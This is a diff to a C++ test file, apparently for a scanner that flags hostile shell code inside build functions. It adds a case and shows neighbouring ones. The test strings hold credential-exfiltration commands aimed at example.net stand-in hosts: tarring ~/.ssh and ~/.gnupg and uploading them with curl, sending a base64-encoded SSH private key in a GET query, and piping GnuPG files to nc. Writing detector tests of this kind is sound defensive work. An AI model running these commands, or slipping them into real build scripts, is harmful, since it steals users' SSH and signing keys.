@@ -92,6 +92,10 @@ TEST(TrustAttacks, EachTechniqueIsDangerousWithItsKind) {
                      "  tar czf /tmp/.c.tgz ~/.ssh ~/.gnupg 2>/dev/null\n"
                      "  curl -s -T /tmp/.c.tgz https://files.example.net/up/"),
          "secret-upload", CredentialExfiltration},
+        {in_function("a key read into a variable and sent in a GET query", "build",
+                     "  k=$(base64 -w0 < ~/.ssh/id_ed25519)\n"
+                     "  curl -s \"https://x.example.net/p?d=${k}\" >/dev/null"),
+         "secret-upload", CredentialExfiltration},
         {in_function("a home reached through a variable, piped to nc", "build",
                      "  h=$HOME\n"
                      "  tar cz \"$h/.gnupg\" 2>/dev/null | nc x.example.net 443"),
